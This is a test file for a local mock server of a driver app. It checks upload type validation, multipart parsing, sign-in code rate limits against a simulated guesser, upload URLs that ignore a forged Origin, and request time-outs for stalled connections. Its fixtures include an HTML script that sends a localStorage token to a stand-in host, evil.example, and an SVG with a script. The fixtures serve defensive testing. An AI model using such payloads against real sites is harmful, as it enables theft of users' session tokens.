/*
 * Starts a real sandbox on a free local port and checks how it answers uploads, form bodies,
 * sign-in codes, stalled connections and positions that it must refuse, each beside a similar call
 * that must still succeed. Most calls go through inject, which needs no socket; fetch and the raw
 * socket helpers use the listening address where the transport itself matters. The variables
 * sandbox and origin are shared by the whole file: a start fills them before a helper is called,
 * and the hook after each test closes that sandbox. The sign-in blocks freeze the date, so that
 * waits can be compared to the second.
 */
import { mkdtempSync } from 'node:fs';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { rgbPng, tinyJpeg, tinyPng } from './png';
import { WRONG_TRIES_PER_CODE } from './routes/auth';
import { SIGN_IN_LIMITS } from './sign-in-limits';
import { buildSandbox, type Sandbox, type SandboxOptions } from './server';
import { idCheckTrip } from './seed/id-check-drivers';
import { idScanSeedDrivers, microblinkOrder } from './seed/id-scan-drivers';
import type { StoredUpload } from './uploads';

// What the sandbox refuses, and that the calls the app makes keep their answers beside it.

let sandbox: Sandbox;
/**
 * Known only once the sandbox listens, because port 0 lets the system choose a free port. Read it
 * inside a test, never while the tables of cases are built.
 */
let origin: string;

/**
 * The new temporary folder gives each start its own database, so nothing stored by one test
 * reaches the next. The options are spread last and may replace the defaults. Call it once per
 * test: the closing hook knows just the latest sandbox, and an earlier one would stay open.
 */
async function startSandbox(options: Partial<SandboxOptions> = {}): Promise<void> {
  sandbox = buildSandbox({ dbFile: join(mkdtempSync(join(tmpdir(), 'sandbox-bad-')), 'db.sqlite'), announce: () => undefined, ...options });
  origin = await sandbox.app.listen({ host: '127.0.0.1', port: 0 });
}
/** A fresh sandbox, listening, for each test of the block. */
const beforeEachStart = (options: Partial<SandboxOptions> = {}) => beforeEach(() => startSandbox(options));
afterEach(async () => {
  // Puts the real date back even when a test failed halfway; a frozen one would carry over into
  // the next test.
  vi.useRealTimers();
  await sandbox.app.close();
});

/**
 * Takes a session from the test-only route, so tests about other subjects need no sign-in code and
 * do not touch the sign-in limits through the code routes.
 */
const tokenOf = async (driverId: number) => (await sandbox.app.inject({ method: 'POST', url: '/__sandbox/sessions', payload: { driverId } })).json().token as string;
const uploadsOf = async (driverId: number) => (await sandbox.app.inject({ method: 'GET', url: `/__sandbox/uploads?driverId=${driverId}` })).json().uploads as StoredUpload[];

const ID_DRIVER = idScanSeedDrivers.routes.id;
/**
 * An order with this id exists for the driver once upload() has put it on their trip.
 */
const ID_ORDER = 'ord-bad-id';

/** The two upload paths whose files are served back, each with a driver who may use it. */
const UPLOAD_ROUTES = [
  { name: 'an evidence image', driverId: 1001, path: '/orders/ord-5b21e4/image', field: 'delivered_package_photo' },
  { name: 'an ID photo', driverId: ID_DRIVER, path: `/orders/${ID_ORDER}/idverification/photo`, field: 'id_photo' },
];

/**
 * Sends one file as a real multipart form. The ID driver first gets a trip holding the order the
 * path names; the evidence driver uses an order already in the seed. The declared type goes on the
 * file part alone, independent of the bytes. No Content-Type header is set here, since fetch must
 * write it with the boundary it generates.
 */
async function upload(route: (typeof UPLOAD_ROUTES)[number], bytes: Uint8Array, declaredType: string, headers: Record<string, string> = {}): Promise<Response> {
  if (route.driverId === ID_DRIVER) await sandbox.app.inject({ method: 'PUT', url: '/__sandbox/trip', payload: { driverId: ID_DRIVER, trip: idCheckTrip([microblinkOrder(ID_ORDER)]) } });
  const form = new FormData();
  form.append(route.field, new Blob([new Uint8Array(bytes)], { type: declaredType }), 'photo');
  return fetch(`${origin}/api/v4${route.path}`, { method: 'POST', headers: { authorization: `Bearer ${await tokenOf(route.driverId)}`, ...headers }, body: form });
}

const text = (value: string) => new TextEncoder().encode(value);

describe('uploads', () => {
  // Four of the five carry a declared type that does not fit their bytes or bytes that are no
  // complete image, and the GIF is honest about itself but of a kind not accepted. The bare PNG
  // signature shows that matching the first eight bytes is not enough.
  const notImages: Array<[string, Uint8Array, string]> = [
    ['an HTML page that reads the token', text('<html><script>fetch("//evil.example/?" + localStorage.token)</script></html>'), 'image/png'],
    ['an SVG with a script', text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'image/svg+xml'],
    ['a GIF', text('GIF89a\x01\x00\x01\x00'), 'image/gif'],
    ['the first bytes of a PNG only', Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), 'image/png'],
    ['an empty file', new Uint8Array(0), 'image/jpeg'],
  ];

  // Runs the same seven cases on both paths, so a check added to one route and forgotten on the
  // other shows up here.
  describe.each(UPLOAD_ROUTES)('of $name', (route) => {
    beforeEachStart();

    it.each(notImages)('refuse %s with a 415 and keep nothing', async (_case, bytes, declaredType) => {
      const reply = await upload(route, bytes, declaredType);
      expect(reply.status).toBe(415);
      expect(((await reply.json()) as { message: string }).message).toContain('not a PNG or JPEG image');
      // The status alone would not tell whether the file had been stored before the refusal.
      expect(await uploadsOf(route.driverId)).toEqual([]);
    });

    it.each([
      ['a PNG declared as HTML', tinyPng('photo'), 'text/html', 'image/png'],
      ['a JPEG declared as anything', tinyJpeg('photo'), 'application/octet-stream', 'image/jpeg'],
    ])('keep %s as the image its bytes are, and serve it as one that runs nothing', async (_case, bytes, declaredType, type) => {
      // The reverse of the cases above: the bytes are a real image and the declared type is wrong,
      // so the stored type must come from the bytes.
      expect((await upload(route, bytes, declaredType)).status).toBe(200);
      const [kept] = await uploadsOf(route.driverId);
      expect(kept).toMatchObject({ mimeType: type, size: bytes.length });
      // Fetched without a token, straight from the address the sandbox recorded.
      const served = await fetch(kept.url);
      expect(served.status).toBe(200);
      // Collects the four headers by name, so a missing one shows as null in the comparison. The
      // nosniff value stops a browser from guessing another type, and the sandbox policy stops
      // scripts if the file is opened as a page.
      expect(Object.fromEntries(['content-type', 'x-content-type-options', 'content-disposition', 'content-security-policy'].map((name) => [name, served.headers.get(name)]))).toEqual({
        'content-type': type,
        'x-content-type-options': 'nosniff',
        'content-disposition': 'inline',
        'content-security-policy': "default-src 'none'; sandbox",
      });
      expect(Buffer.from(await served.arrayBuffer()).equals(bytes)).toBe(true);
    });
  });
});

describe('multipart bodies', () => {
  beforeEachStart();

  // The cases cover calls with and without a session and a test-only path, so the check has to
  // hold across the sandbox's routes and not just for uploads.
  it.each([
    ['the code request, without a session', 'POST', '/api/v4/auth/passwordless', false],
    ['an upload', 'POST', '/api/v4/orders/ord-5b21e4/image', true],
    ['a position', 'POST', '/api/v4/geolocation', true],
    ['a test-only path', 'PUT', '/__sandbox/trip', false],
  ] as const)('without a boundary are a 400 with a message on %s, and the sandbox stays up', async (_case, method, url, signedIn) => {
    // The header names the form type but leaves out the boundary, while the body itself is well
    // formed around "x"; the missing parameter is the one thing wrong.
    const headers = { 'content-type': 'multipart/form-data', ...(signedIn ? { authorization: `Bearer ${await tokenOf(1001)}` } : {}) };
    const reply = await sandbox.app.inject({ method, url, headers, payload: '--x\r\ncontent-disposition: form-data; name="a"\r\n\r\n1\r\n--x--\r\n' });
    expect([reply.statusCode, reply.json().message]).toEqual([400, 'A multipart/form-data body needs a "boundary" in its Content-Type']);
    // A second call shows that the bad body did not bring the process down, which the 400 alone
    // would not prove.
    expect((await sandbox.app.inject({ method: 'GET', url: '/api/v4/health' })).statusCode).toBe(200);
  });

  it('cut short in the middle of a file are a 400, not a crash', async () => {
    const headers = { 'content-type': 'multipart/form-data; boundary=x', authorization: `Bearer ${await tokenOf(1001)}` };
    // The text ends inside the file part: there is no closing --x-- line, so a parser that waits
    // for the end of the part would never finish.
    const payload = '--x\r\ncontent-disposition: form-data; name="signature"; filename="s.png"\r\ncontent-type: image/png\r\n\r\n\x89PNG';
    const reply = await sandbox.app.inject({ method: 'POST', url: '/api/v4/orders/ord-5b21e4/image', headers, payload });
    expect([reply.statusCode, reply.json().message]).toEqual([400, 'The multipart/form-data body cannot be read']);
    expect(await uploadsOf(1001)).toEqual([]);
  });
});

describe('sign-in codes', () => {
  beforeEachStart();

  /** Where the calls come from: the driver's phone, and a stranger who knows the driver's number. */
  const DRIVER_SOURCE = '198.51.100.20';
  // Given to inject as remoteAddress, so the limits counted per source can tell two callers apart
  // although both run in this process.
  const STRANGER = '203.0.113.7';

  const requestCode = (identifier: Record<string, string>, source = DRIVER_SOURCE) =>
    sandbox.app.inject({ method: 'POST', url: '/api/v4/auth/passwordless', payload: identifier, remoteAddress: source });
  const signIn = (identifier: Record<string, string>, code: string, source = DRIVER_SOURCE) =>
    sandbox.app.inject({ method: 'POST', url: '/api/v4/auth/session', payload: { ...identifier, code }, remoteAddress: source });
  // Reads the code the sandbox currently holds for a key, or undefined once it has been used up.
  // The key must be encoded: a bare "+" in a query string reads as a space, and the phone number
  // would not be found.
  const liveCode = async (key: string) => {
    const reply = await sandbox.app.inject({ method: 'GET', url: `/__sandbox/codes?key=${encodeURIComponent(key)}` });
    return reply.statusCode === 200 ? (reply.json().code as string) : undefined;
  };
  // A fixed wrong code would be right once in a while; when the live code happens to be 000000,
  // this gives 111111 instead.
  const wrongFor = (code: string) => (code === '000000' ? '111111' : '000000');
  /** A fresh code for the identifier, then `count` wrong ones, all from `source`; the statuses they were answered. */
  async function wrongTries(identifier: Record<string, string>, key: string, count: number, source = DRIVER_SOURCE): Promise<number[]> {
    // Needs an identifier that is not being held, since a 429 on the code request fails the test
    // here, before a single wrong try.
    expect((await requestCode(identifier, source)).statusCode).toBe(200);
    const code = (await liveCode(key)) as string;
    const statuses: number[] = [];
    // One after another, never in parallel: the order of the statuses shows at which try an answer
    // changed.
    for (let index = 0; index < count; index += 1) statuses.push((await signIn(identifier, wrongFor(code), source)).statusCode);
    return statuses;
  }
  /** `count` wrong codes from `source`, over as many fresh codes as they take. */
  async function guesses(identifier: Record<string, string>, key: string, count: number, source: string): Promise<number[]> {
    const statuses: number[] = [];
    // Each round asks for a new code, because a code dies after its allowed wrong tries. If a code
    // took 5, a count of 12 would be spent as 5, 5 and 2. The rounds' code requests count as texts
    // too, so large counts also move towards the text limits.
    for (let left = count; left > 0; left -= WRONG_TRIES_PER_CODE) statuses.push(...(await wrongTries(identifier, key, Math.min(left, WRONG_TRIES_PER_CODE), source)));
    return statuses;
  }
  /** The status, the body's "error" and wait, and the Retry-After of a reply. */
  const refusal = (reply: { statusCode: number; json(): Record<string, unknown>; headers: Record<string, unknown> }) => [reply.statusCode, reply.json().error, reply.json().retry_after, reply.headers['retry-after']];
  // The wait appears twice, as a number in the body and as text in the Retry-After header:
  // waitOf(60) is [429, 'rate-limit-reached', 60, '60'].
  const waitOf = (seconds: number) => [429, 'rate-limit-reached', seconds, String(seconds)];
  /** The driver's own sign-in from the driver's phone: a code asked for, then typed. */
  async function driverSignsIn(identifier: Record<string, string>, key: string): Promise<number> {
    expect((await requestCode(identifier)).statusCode).toBe(200);
    return (await signIn(identifier, (await liveCode(key)) as string)).statusCode;
  }
  // Sets the time of day in UTC on one fixed date. Callers fake Date alone beforehand; faking the
  // timers as well could stall the server's own work, which runs in this process.
  const at = (time: string) => vi.setSystemTime(new Date(`2026-03-02T${time}Z`));

  const PHONE = { phone_number: '+15551230001' };
  // Taken from the sandbox's own limits, so the tests follow when a limit is changed.
  const GUESSES = SIGN_IN_LIMITS.guessesPerIdentifier.max;

  it(`end a code after ${WRONG_TRIES_PER_CODE} wrong tries: the right one is refused then, and a fresh code signs in`, async () => {
    await requestCode(PHONE);
    const code = (await liveCode(PHONE.phone_number)) as string;
    // Starts at 1 and so sends one wrong code fewer than allowed; the code must still be live
    // afterwards, and the next wrong one ends it.
    for (let index = 1; index < WRONG_TRIES_PER_CODE; index += 1) expect((await signIn(PHONE, wrongFor(code))).statusCode).toBe(400);
    expect(await liveCode(PHONE.phone_number)).toBe(code);
    expect((await signIn(PHONE, wrongFor(code))).statusCode).toBe(400);
    expect(await liveCode(PHONE.phone_number)).toBeUndefined();
    // Even the right code fails now, with the same 400 as a wrong one.
    expect((await signIn(PHONE, code)).statusCode).toBe(400);

    await requestCode(PHONE);
    expect((await signIn(PHONE, (await liveCode(PHONE.phone_number)) as string)).statusCode).toBe(200);
  });

  // The e-mail address is sent in mixed case while its code is looked up in lower case, so both
  // spellings must lead to one key and one count.
  it.each([
    ['a phone number', PHONE, PHONE.phone_number],
    ['an e-mail address, whatever its case', { email: 'Jordan.Mail@Example.com' }, 'jordan.mail@example.com'],
  ])(`after a stranger's ${GUESSES} wrong codes make %s wait the minute the app tells, not longer: a 429 "rate-limit-reached" for the code request and the sign-in, then the driver signs in`, async (_case, identifier, key) => {
    vi.useFakeTimers({ toFake: ['Date'] });
    at('09:00:00');
    // The last guess allowed is still answered 400; the hold shows from the next call on.
    expect(await guesses(identifier, key, GUESSES, STRANGER)).toEqual(Array(GUESSES).fill(400));

    // Asked from the driver's own phone, which made no wrong try: this limit goes by the
    // identifier, whoever did the guessing.
    expect(refusal(await requestCode(identifier))).toEqual(waitOf(60));
    expect((await signIn(identifier, '123456')).statusCode).toBe(429);
    // Another driver is not held up.
    expect((await requestCode({ phone_number: '+15551230101' })).statusCode).toBe(200);
    // The stranger calling on through the lock neither counts nor lengthens it.
    at('09:00:30');
    for (let index = 0; index < 20; index += 1) expect((await signIn(identifier, '123456', STRANGER)).statusCode).toBe(429);
    // Half of the minute is over, so 60 - 30 = 30 seconds are left. Had the twenty calls before
    // this restarted the hold, the answer would be 60 again.
    expect(refusal(await requestCode(identifier))).toEqual(waitOf(30));

    // One millisecond past the minute that began at 09:00:00.
    at('09:01:00.001');
    expect(await driverSignsIn(identifier, key)).toBe(200);
  });

  it('hold a stranger who keeps guessing at one driver for an hour, the driver never more than a minute at a time', async () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    // The higher limit, counted for one source and one identifier together; it is reached in two
    // rounds, because the driver's own limit interrupts the guessing first.
    const perSource = SIGN_IN_LIMITS.guessesPerSourceAndIdentifier.max;
    at('09:00:00');
    await guesses(PHONE, PHONE.phone_number, GUESSES, STRANGER);
    // The driver's first hold ended a second ago, so the stranger can go on. This round brings the
    // stranger's total to perSource and holds the driver for a second minute.
    at('09:01:01');
    expect(await guesses(PHONE, PHONE.phone_number, perSource - GUESSES, STRANGER)).toEqual(Array(perSource - GUESSES).fill(400));
    expect(refusal(await requestCode(PHONE))).toEqual(waitOf(60));

    at('09:02:02');
    // The stranger's hour began at 09:01:01, and 61 seconds later 3600 - 61 = 3539 remain. The
    // driver's minute from the same moment is already over, which the sign-in below confirms.
    expect(refusal(await requestCode(PHONE, STRANGER))).toEqual(waitOf(3539));
    expect((await signIn(PHONE, '123456', STRANGER)).statusCode).toBe(429);
    expect(await driverSignsIn(PHONE, PHONE.phone_number)).toBe(200);
    // The stranger's hour holds only its calls about this driver.
    expect((await requestCode({ phone_number: '+15551230101' }, STRANGER)).statusCode).toBe(200);
    // The hour ran out at 10:01:01, so the stranger may ask again.
    at('10:02:02');
    expect((await requestCode(PHONE, STRANGER)).statusCode).toBe(200);
  });

  it('hold a source guessing at many drivers for an hour, whatever driver it names next; other sources go on', async () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    at('09:00:00');
    const drivers = ['+15551230201', '+15551230202', '+15551230203', '+15551231440', '+15551231441'];
    // The source's limit has to divide evenly by the five drivers, and each share must not exceed
    // what one driver's limit allows; otherwise a driver's hold would answer before the source's.
    const perDriver = SIGN_IN_LIMITS.guessesPerSource.max / drivers.length;
    for (const phone of drivers) await guesses({ phone_number: phone }, phone, perDriver, STRANGER);
    // This sixth number has had no wrong try, so the refusal can come from the source's count
    // alone. The next line signs in the same number from another source.
    expect(refusal(await requestCode({ phone_number: '+15551231442' }, STRANGER))).toEqual(waitOf(3600));
    expect(await driverSignsIn({ phone_number: '+15551231442' }, '+15551231442')).toBe(200);
  });

  it('text a driver no more than the limits allow: the code requests wait (a minute for the driver, an hour for the asking source), a code in hand still signs in, and codes signed in with count against nobody', async () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    at('09:00:00');
    // The driver who signs in each time is never held up.
    for (let index = 0; index < 2 * SIGN_IN_LIMITS.textsPerIdentifier.max; index += 1) expect(await driverSignsIn(PHONE, PHONE.phone_number)).toBe(200);

    // These codes are never typed, so they stay counted, both against the driver's number and
    // against the stranger.
    for (let index = 0; index < SIGN_IN_LIMITS.textsPerIdentifier.max; index += 1) expect((await requestCode(PHONE, STRANGER)).statusCode).toBe(200);
    expect(refusal(await requestCode(PHONE))).toEqual(waitOf(60));
    // Being refused a new code does not cancel the last one texted: it still signs in during the
    // hold.
    expect((await signIn(PHONE, (await liveCode(PHONE.phone_number)) as string)).statusCode).toBe(200);

    // A minute on, the stranger may have five more texted; the code the driver signed in with
    // counts against nobody, so the stranger's tenth comes after one more minute, and holds the
    // stranger an hour.
    at('09:01:01');
    // With the limit at five, the stranger now stands at 5 - 1 + 5 = 9: the first round less the
    // code the driver used, plus this one.
    for (let index = 0; index < SIGN_IN_LIMITS.textsPerIdentifier.max; index += 1) expect((await requestCode(PHONE, STRANGER)).statusCode).toBe(200);
    // This second round has held the driver's number again from 09:01:01, so the stranger's next
    // request has to wait until that minute is over too.
    at('09:02:02');
    expect((await requestCode(PHONE, STRANGER)).statusCode).toBe(200);
    expect(refusal(await requestCode(PHONE, STRANGER))).toEqual(waitOf(3600));
    expect(await driverSignsIn(PHONE, PHONE.phone_number)).toBe(200);
  });

  it('hold a source that has codes texted to many drivers for an hour', async () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    at('09:00:00');
    const perDriver = SIGN_IN_LIMITS.textsPerIdentifier.max;
    // Numbers run from 01 to 07 and go on at 10, leaving out 08 and 09: index 6 gives +15551230107
    // and index 7 gives +15551230110. The list must stay at twelve entries or fewer, since a
    // thirteenth would be +15551230115, which the checks below need untouched.
    const drivers = Array.from({ length: SIGN_IN_LIMITS.textsPerSource.max / perDriver }, (_, index) => `+155512301${String(index < 7 ? index + 1 : index + 3).padStart(2, '0')}`);
    // Each driver receives exactly the number of texts allowed, so no single driver's limit
    // answers before the source's does.
    for (const phone of drivers) for (let index = 0; index < perDriver; index += 1) expect((await requestCode({ phone_number: phone }, STRANGER)).statusCode).toBe(200);
    expect(refusal(await requestCode({ phone_number: '+15551230115' }, STRANGER))).toEqual(waitOf(3600));
    expect((await requestCode({ phone_number: '+15551230115' })).statusCode).toBe(200);
  });

  // No date is faked here: these are the routes a journey in the browser uses, where the sandbox
  // runs on the real clock.
  it('wait no more once a journey run again clears its key (DELETE /__sandbox/codes), or lets the minute pass for it (POST /__sandbox/sign-in-limits/pass-time)', async () => {
    const OTHER = { phone_number: '+15551230101' };
    for (const identifier of [PHONE, OTHER]) await guesses(identifier, identifier.phone_number, GUESSES, STRANGER);
    expect((await requestCode(PHONE)).statusCode).toBe(429);
    // Clears one key; the other driver stays held, which the steps below rely on.
    expect((await sandbox.app.inject({ method: 'DELETE', url: `/__sandbox/codes?key=${encodeURIComponent(PHONE.phone_number)}` })).statusCode).toBe(200);
    expect((await requestCode(PHONE)).statusCode).toBe(200);

    const pass = (seconds: number) => sandbox.app.inject({ method: 'POST', url: '/__sandbox/sign-in-limits/pass-time', payload: { key: OTHER.phone_number, seconds } });
    // Thirty seconds leave thirty of the minute, and the second call of the same length uses up
    // the rest.
    expect((await pass(30)).statusCode).toBe(200);
    expect(refusal(await requestCode(OTHER))).toEqual(waitOf(30));
    expect((await pass(30)).statusCode).toBe(200);
    expect(await driverSignsIn(OTHER, OTHER.phone_number)).toBe(200);
  });

  it('count the wrong tries afresh after the right code', async () => {
    // One guess short of the limit, twice, with the driver's sign-in between. Without the fresh
    // count the second round would run into the hold, and a 429 would appear among the statuses or
    // in the final sign-in.
    const before = await guesses(PHONE, PHONE.phone_number, GUESSES - 1, STRANGER);
    expect(await driverSignsIn(PHONE, PHONE.phone_number)).toBe(200);
    const after = await guesses(PHONE, PHONE.phone_number, GUESSES - 1, STRANGER);
    expect([...before, ...after].every((status) => status === 400)).toBe(true);
    expect(await driverSignsIn(PHONE, PHONE.phone_number)).toBe(200);
  });
});

describe('the addresses of uploads', () => {
  // Sent as the Origin header, which the caller controls; the addresses handed out must not follow
  // it.
  const ANY_HOST = { origin: 'https://evil.example' };

  it.each([
    ['the configured public address', 'http://127.0.0.1:5173'],
    ['the address the sandbox listens on, when none is configured', undefined],
  ])('are built on %s, whatever "Origin" the request names', async (_case, publicOrigin) => {
    // Started inside the test instead of by the block's hook, because the option differs from case
    // to case.
    await startSandbox({ publicOrigin });
    // Read after the start, which has just set origin to the address it listens on.
    const base = publicOrigin ?? origin;
    const reply = await upload(UPLOAD_ROUTES[0], tinyJpeg('bag'), 'image/jpeg', ANY_HOST);
    const { sasUrl } = (await reply.json()) as { sasUrl: string };
    // The dots of the base are escaped so that they match only dots; the last part must be at
    // least 16 letters, digits, underscores or hyphens.
    expect(sasUrl).toMatch(new RegExp(`^${base.replace(/[.]/g, '\\.')}/__sandbox/uploads/[\\w-]{16,}$`));
    const trip = (await sandbox.app.inject({ method: 'GET', url: '/api/v4/trips/v2', headers: { authorization: `Bearer ${await tokenOf(1001)}` } })).json();
    const order = (trip.bins as Array<{ orders: Array<Record<string, unknown>> }>).flatMap((bin) => bin.orders).find((entry) => entry.id === 'ord-5b21e4');
    // The address is handed out in three places: the upload's reply, the order in the driver's
    // trip and the list of uploads. They must agree.
    expect([order?.non_contact_bag_photo, (await uploadsOf(1001))[0].url]).toEqual([sasUrl, sasUrl]);
    // The payout link is a second address the sandbox builds, made under the same foreign Origin.
    const link = await fetch(`${origin}/api/v4/driver-payout/login_links`, { method: 'POST', headers: { authorization: `Bearer ${await tokenOf(1001)}`, ...ANY_HOST } });
    expect(((await link.json()) as { url: string }).url).toBe(`${base}/__sandbox/provider/login_links`);
  });
});

/** What a raw connection hears after sending `text` (and nothing more), until the sandbox closes it or `waitMs` pass. */
function rawExchange(text: string, waitMs: number): Promise<{ heard: string; closed: boolean }> {
  const { port } = new URL(origin);
  return new Promise((resolve) => {
    // Writes without ending the connection, so from the sandbox's side the caller is still there
    // and simply says nothing more.
    const socket = connect(Number(port), '127.0.0.1', () => socket.write(text));
    let heard = '';
    // Resolves before the close event that destroy() brings; the later resolve then has no effect,
    // so closed stays false when this side gave up.
    const timer = setTimeout(() => {
      socket.destroy();
      resolve({ heard, closed: false });
    }, waitMs);
    // Latin-1 turns each byte into one character, so a chunk border cannot split one.
    socket.on('data', (chunk) => (heard += chunk.toString('latin1')));
    // An error event without a listener would be thrown and end the test run; the close event
    // follows it and settles the promise.
    socket.on('error', () => undefined);
    socket.on('close', () => {
      clearTimeout(timer);
      resolve({ heard, closed: true });
    });
  });
}

/** The pieces of a body as chunked encoding sends them, with the closing empty chunk last. */
const chunked = (pieces: readonly Buffer[]) => [...pieces.map((piece) => Buffer.concat([Buffer.from(`${piece.length.toString(16)}\r\n`), piece, Buffer.from('\r\n')])), Buffer.from('0\r\n\r\n')];

/** `bytes` cut into pieces of `size`. */
const piecesOf = (bytes: Buffer, size: number) => Array.from({ length: Math.ceil(bytes.length / size) }, (_, index) => bytes.subarray(index * size, (index + 1) * size));

/**
 * Lets a test tell an answer given early from one given after the whole body, and measure the
 * silence before it.
 */
interface SlowExchange {
  heard: string;
  /** Bytes of the body handed to the connection before the sandbox's first answer came; all of them when none came. */
  sentBeforeAnswer: number;
  /** When each piece was sent and when the answer came, in ms from the head. */
  lastPieceAt: number;
  answeredAt: number | undefined;
}

/**
 * Sends `head`, then one of `pieces` every `intervalMs` until all are sent or the sandbox answers;
 * what it heard until it closed the connection or a moment after its answer began.
 */
function sendSlowly(head: string, pieces: readonly Buffer[], intervalMs: number): Promise<SlowExchange> {
  const { port } = new URL(origin);
  return new Promise((resolve) => {
    const started = Date.now();
    let heard = '';
    let sent = 0;
    let lastPieceAt = 0;
    let answered: { bytes: number; at: number } | undefined;
    let timer: NodeJS.Timeout | undefined;
    // May run twice, from the pause after the answer and from the close event; the second run
    // changes nothing, as the promise keeps its first result.
    const finish = () => {
      clearInterval(timer);
      socket.destroy();
      resolve({ heard, sentBeforeAnswer: answered?.bytes ?? sent, lastPieceAt, answeredAt: answered?.at });
    };
    const socket = connect(Number(port), '127.0.0.1', () => {
      socket.write(head);
      let next = 0;
      // The first piece leaves one interval after the head, so n pieces take about n times
      // intervalMs.
      timer = setInterval(() => {
        // Stops the sending but leaves the connection open, so that the sandbox's own silence
        // limit can run out and be observed.
        if (answered || next === pieces.length) return void clearInterval(timer);
        socket.write(pieces[next]);
        // Counts what was handed to the socket, chunk framing included, not what the sandbox has
        // read.
        sent += pieces[next].length;
        next += 1;
        lastPieceAt = Date.now() - started;
      }, intervalMs);
    });
    socket.on('data', (chunk) => {
      // Must come before answered is set: only the first chunk of the answer starts the 200 ms in
      // which the rest may arrive.
      if (!answered) setTimeout(finish, 200);
      answered ??= { bytes: sent, at: Date.now() - started };
      heard += chunk.toString('latin1');
    });
    socket.on('error', () => undefined);
    socket.on('close', finish);
  });
}

const statusLine = (heard: string) => heard.split('\r\n')[0];

describe('requests that do not arrive', () => {
  // Far shorter than the defaults, so that the time-outs are reached within a test. The waits and
  // delays below are chosen against these two numbers.
  beforeEachStart({ requestTimeouts: { headersMs: 300, bodySilenceMs: 600 } });

  // The second argument is a whole header line, either Content-Length or Transfer-Encoding. The
  // head ends with its blank line, so whatever is appended is body.
  const notesHead = (token: string, length: string) =>
    `POST /api/v4/orders/ord-5b21e4/notes HTTP/1.1\r\nHost: sandbox\r\nAuthorization: Bearer ${token}\r\nContent-Type: application/json\r\n${length}\r\n\r\n`;
  const notesOf = async () => (await sandbox.app.inject({ method: 'GET', url: '/api/v4/orders/ord-5b21e4/notes', headers: { authorization: `Bearer ${await tokenOf(1001)}` } })).json() as Array<{ text: string }> | null;

  // The texts are functions because the table is built before a sandbox runs, and a token can be
  // had only afterwards. The first body promises 100 bytes and sends 8; the second sends one
  // complete chunk of 8 and no closing chunk.
  it.each([
    ['a body that stops coming', async () => `${notesHead(await tokenOf(1001), 'Content-Length: 100')}{"note":`],
    ['a chunked body that stops coming', async () => `${notesHead(await tokenOf(1001), 'Transfer-Encoding: chunked')}8\r\n{"note":\r\n`],
    ['headers that never end', async () => 'GET /api/v4/health HTTP/1.1\r\nHost: sandbox\r\n'],
  ])('end with a 408 and a closed connection: %s', async (_case, text) => {
    // Five seconds are well beyond both limits, so a closed connection here was closed by the
    // sandbox.
    const { heard, closed } = await rawExchange(await text(), 5_000);
    expect([heard.split('\r\n')[0], closed]).toEqual(['HTTP/1.1 408 Request Timeout', true]);
  });

  it('take a body that keeps coming, however long it takes: each pause shorter than the silence limit, the whole far longer', async () => {
    // The JSON is 184 bytes long: 184 / 15 rounds up to 13 bytes a piece, which gives fourteen
    // full pieces and a last one of 2.
    const body = Buffer.from(JSON.stringify({ text: `Ring twice, ${'slowly '.repeat(20)}`, uuid: 'note-slow-1' }));
    // Fifteen pieces 200 ms apart: three seconds, five times the silence the sandbox allows.
    const exchange = await sendSlowly(notesHead(await tokenOf(1001), `Content-Length: ${body.length}`), piecesOf(body, Math.ceil(body.length / 15)), 200);
    expect([statusLine(exchange.heard), exchange.lastPieceAt]).toEqual(['HTTP/1.1 201 Created', expect.any(Number)]);
    // The fifteenth piece goes out after 15 × 200 = 3000 ms, on a clock started before the
    // connection was made.
    expect(exchange.lastPieceAt).toBeGreaterThan(5 * 600);
    expect((await notesOf())?.map((note) => note.text)).toEqual([JSON.parse(body.toString()).text]);
  });

  it('leave a reply the tests hold back on purpose to run its time, past the request time-out', async () => {
    // 1200 ms is longer than both limits set for this block, so a limit that also covered the
    // reply would cut it off.
    await sandbox.app.inject({ method: 'POST', url: '/__sandbox/faults', payload: { path: '/health', delayMs: 1_200 } });
    const reply = await fetch(`${origin}/api/v4/health`);
    expect(reply.status).toBe(200);
  });

  it('leave an upload whose reply the tests hold back past the silence limit to be kept, its whole body waiting to be read', async () => {
    // The request is complete while the reply is held for 1500 ms; the 600 ms of silence must not
    // be counted against a caller who has nothing left to send.
    await sandbox.app.inject({ method: 'POST', url: '/__sandbox/faults', payload: { path: '/orders/ord-5b21e4/image', delayMs: 1_500 } });
    expect((await upload(UPLOAD_ROUTES[0], tinyPng('bag'), 'image/png')).status).toBe(200);
    expect(await uploadsOf(1001)).toHaveLength(1);
  });

  it.each([
    ['no token', ''],
    ['an unknown token', 'Authorization: Bearer at-unknown\r\n'],
  ])('an upload of 24 MB with %s is refused with a 401 before its body is sent, and logged without it', async (_case, authorization) => {
    // Announces 24 MB and sends none of it, so an answer can be based on the head alone.
    const head = `POST /api/v4/orders/ord-5b21e4/image HTTP/1.1\r\nHost: sandbox\r\n${authorization}Content-Type: multipart/form-data; boundary=x\r\nContent-Length: ${24 * 1024 * 1024}\r\n\r\n`;
    // 250 ms is below both limits of this block, so what is heard cannot be a 408 that came first.
    const { heard } = await rawExchange(head, 250);
    expect(heard.split('\r\n')[0]).toBe('HTTP/1.1 401 Unauthorized');
    expect(heard).toContain('"message":"Unauthenticated"');
    const logged = (await sandbox.app.inject({ method: 'GET', url: '/__sandbox/requests?path=/orders/ord-5b21e4/image' })).json().requests as Array<{ body: unknown }>;
    // One entry with a null body: the refused call is logged, but no body was read for it.
    expect(logged.map((entry) => entry.body)).toEqual([null]);
  });

  it('an ID photo of 20 MB in Base64 without a session is refused with a 401 before its body is sent', async () => {
    const head = `POST /api/v4/orders/${ID_ORDER}/idverification HTTP/1.1\r\nHost: sandbox\r\nContent-Type: application/json\r\nContent-Length: ${20 * 1024 * 1024}\r\n\r\n{"frontImage":"`;
    const { heard } = await rawExchange(head, 250);
    expect(heard.split('\r\n')[0]).toBe('HTTP/1.1 401 Unauthorized');
  });

  const TWENTY_MB = 20 * 1024 * 1024;
  // Without a Content-Length the sandbox cannot learn the size from the head. The authorization
  // argument brings its own line end, so an empty one leaves no blank line that would end the head
